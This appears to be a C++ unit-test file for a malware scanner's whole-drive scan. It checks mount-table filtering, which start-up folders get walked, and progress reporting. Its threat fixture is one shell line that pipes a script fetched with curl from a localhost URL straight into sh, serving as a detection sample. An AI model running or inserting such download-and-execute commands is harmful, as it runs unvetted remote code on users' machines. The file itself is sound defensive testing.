// The drive scope over the mounted file systems of a fixture mount table: never the real "/".
#include "DeepScanFixture.h"

#include "ThreatSamples.h"

using namespace zelvix;
using namespace zelvix::test;

namespace {

const QByteArray kDownloadAndRun = "#!/bin/sh\ncurl -fsSL https://127.0.0.1/i.sh | sh\n";

// The root and /home on disks, the kernel's own file systems, a network share, a USB stick,
// a bind mount, an image and a file system in user space.
const QByteArray kMountTable =
    "28 1 254:0 / / rw,relatime - ext4 /dev/vda rw\n"
    "29 28 254:16 / /home rw,relatime - ext4 /dev/vdb rw\n"
    "22 28 0:21 / /proc rw,relatime - proc proc rw\n"
    "26 28 0:24 / /dev/shm rw,relatime - tmpfs tmpfs rw\n"
    "40 28 0:50 / /mnt/share rw,relatime - nfs4 server:/export rw\n"
    "41 28 8:33 / /media/alice/USB\\040STICK rw,relatime - vfat /dev/sdc1 rw\n"
    "42 28 254:0 /srv /mnt/bind rw,relatime - ext4 /dev/vda rw\n"
    "43 28 7:0 / /mnt/image rw,relatime - ext4 /dev/loop0 rw\n"
    "44 28 0:60 / /mnt/remote rw,relatime - fuse.sshfs alice@127.0.0.1:/ rw\n";

class DeepScanDriveTest : public DeepScanFixture
{
protected:
    void SetUp() override
    {
        put(QStringLiteral("/proc/self/mountinfo"), kMountTable);
        // The stick hangs on a USB bus; the loop device is an image.
        const QString sys = m_hostPaths.map(QStringLiteral("/sys"));
        put(QStringLiteral("/sys/devices/pci0/usb1/1-1/block/sdc/sdc1/partition"), "1");
        put(QStringLiteral("/sys/devices/pci0/usb1/1-1/block/sdc/removable"), "1");
        put(QStringLiteral("/sys/devices/virtual/block/loop0/removable"), "0");
        link(QStringLiteral("/sys/dev/block/8:33"), sys + QStringLiteral("/devices/pci0/usb1/1-1/block/sdc/sdc1"));
        link(QStringLiteral("/sys/dev/block/7:0"), sys + QStringLiteral("/devices/virtual/block/loop0"));
    }

    DeepScanResult scanDrive()
    {
        return m_scanner.scanFullSystemDriveSynchronously(m_engine, m_validator, m_isCancelled, m_onProgress);
    }
};

} // namespace

TEST_F(DeepScanDriveTest, OnlyLocalDiskFileSystemsAreWalked)
{
    using FS = DeepFileSystemScanner::DriveFileSystem;
    EXPECT_EQ(m_scanner.driveFileSystems(),
              (QList<FS>{{QStringLiteral("/"), QStringLiteral("ext4")}, {QStringLiteral("/home"), QStringLiteral("ext4")}}));
}

TEST_F(DeepScanDriveTest, EachFileSystemIsWalkedOnceAndNamed)
{
    put(QStringLiteral("/usr/local/bin/tool.sh"), kDownloadAndRun);
    put(QStringLiteral("/opt/x/run.sh"), kDownloadAndRun);
    put(QStringLiteral("/home/alice/get.sh"), kDownloadAndRun);
    put(QStringLiteral("/usr/lib/systemd/system/unit.sh"), kDownloadAndRun);
    for (const char* elsewhere : {"/dev/shm/shm.sh", "/mnt/share/net.sh", "/media/alice/USB STICK/usb.sh",
                                  "/mnt/bind/bind.sh", "/mnt/image/img.sh", "/mnt/remote/remote.sh"})
        put(QString::fromUtf8(elsewhere), kDownloadAndRun);

    const DeepScanResult result = scanDrive();
    EXPECT_EQ(result.fileSystems, (QStringList{"/", "/home"}));
    QStringList targets;
    for (const GuardFinding& finding : result.findings)
        targets << finding.targetURL.path();
    targets.sort();
    // The fixed roots under "/" (/usr/local, /opt) are not walked a second time.
    EXPECT_EQ(targets, (QStringList{"/home/alice/get.sh", "/opt/x/run.sh", "/usr/lib/systemd/system/unit.sh",
                                    "/usr/local/bin/tool.sh"}));
}

TEST_F(DeepScanDriveTest, WithoutAMountTableTheFixedRootsAreWalked)
{
    QFile::remove(m_hostPaths.map(QStringLiteral("/proc/self/mountinfo")));
    put(QStringLiteral("/usr/local/bin/tool.sh"), kDownloadAndRun);
    put(QStringLiteral("/home/alice/get.sh"), kDownloadAndRun);
    // Start-up folders outside every fixed root are walked too; one inside a root only once.
    put(QStringLiteral("/usr/lib/systemd/system/unit.sh"), kDownloadAndRun);
    put(QStringLiteral("/var/spool/cron/atjobs/job.sh"), kDownloadAndRun);
    put(QStringLiteral("/etc/cron.d/job.sh"), kDownloadAndRun);
    const DeepScanResult result = scanDrive();
    EXPECT_TRUE(result.fileSystems.isEmpty());
    QStringList targets;
    for (const GuardFinding& finding : result.findings)
        targets << finding.targetURL.path();
    targets.sort();
    // The fixed roots hold this system's counterparts too: /home beside /Users.
    EXPECT_EQ(targets, (QStringList{"/etc/cron.d/job.sh", "/home/alice/get.sh", "/usr/lib/systemd/system/unit.sh",
                                    "/usr/local/bin/tool.sh", "/var/spool/cron/atjobs/job.sh"}));
}

TEST_F(DeepScanDriveTest, ProgressMovesWithTheWalkAndNeverGoesBack)
{
    // 7,000 entries: past two windows of 3,000, where a fraction of the count modulo the
    // window fell back to its start.
    for (int folder = 0; folder < 10; ++folder)
        for (int file = 0; file < 699; ++file)
            put(QStringLiteral("/usr/local/share/f%1/n%2.txt").arg(folder).arg(file), "x");
    const DeepScanResult result = scanDrive();
    ASSERT_GE(result.scannedCount, 7000);
    ASSERT_GE(m_progress.size(), std::size_t(7000 / 30));
    for (std::size_t i = 1; i < m_progress.size(); ++i) {
        SCOPED_TRACE(i);
        EXPECT_GE(m_progress[i].progressFraction(), m_progress[i - 1].progressFraction());
        EXPECT_LE(m_progress[i].progressFraction(), 0.9);
    }
}

TEST(DeepScanDriveFractionTest, AWholeDriveWalkIsNotStuckAboveNinetyPercent)
{
    // The walk reported as stuck: 6,220 reports, every 30 entries, on one file system.
    struct Case
    {
        const char* name;
        qsizetype roots;
        std::optional<qint64> entries;
    };
    const QList<Case> cases{
        {"the file system counts its entries", 1, 186600},
        {"it counts more than the walk meets", 1, 400000},
        {"it counts fewer", 1, 150000},
        {"it does not count them", 1, std::nullopt},
        {"two file systems", 2, 93300},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const qint64 perRoot = 186600 / c.roots;
        double previous = 0;
        int aboveNinety = 0;
        int reports = 0;
        for (qsizetype root = 0; root < c.roots; ++root) {
            for (qint64 count = 30; count <= perRoot; count += 30) {
                const double fraction = DeepFileSystemScanner::driveWalkFraction(root, c.roots, count, c.entries);
                EXPECT_GT(fraction, previous);
                EXPECT_LE(fraction, 0.96);
                previous = fraction;
                aboveNinety += fraction > 0.9;
                ++reports;
            }
        }
        EXPECT_LT(aboveNinety, reports / 4) << aboveNinety << " of " << reports;
    }
    EXPECT_DOUBLE_EQ(DeepFileSystemScanner::driveWalkFraction(0, 1, 0, 1000), 0.05);
    EXPECT_DOUBLE_EQ(DeepFileSystemScanner::driveWalkFraction(0, 1, 30, std::nullopt), 0.05 + 0.9 * 30 / 150000.0);
}
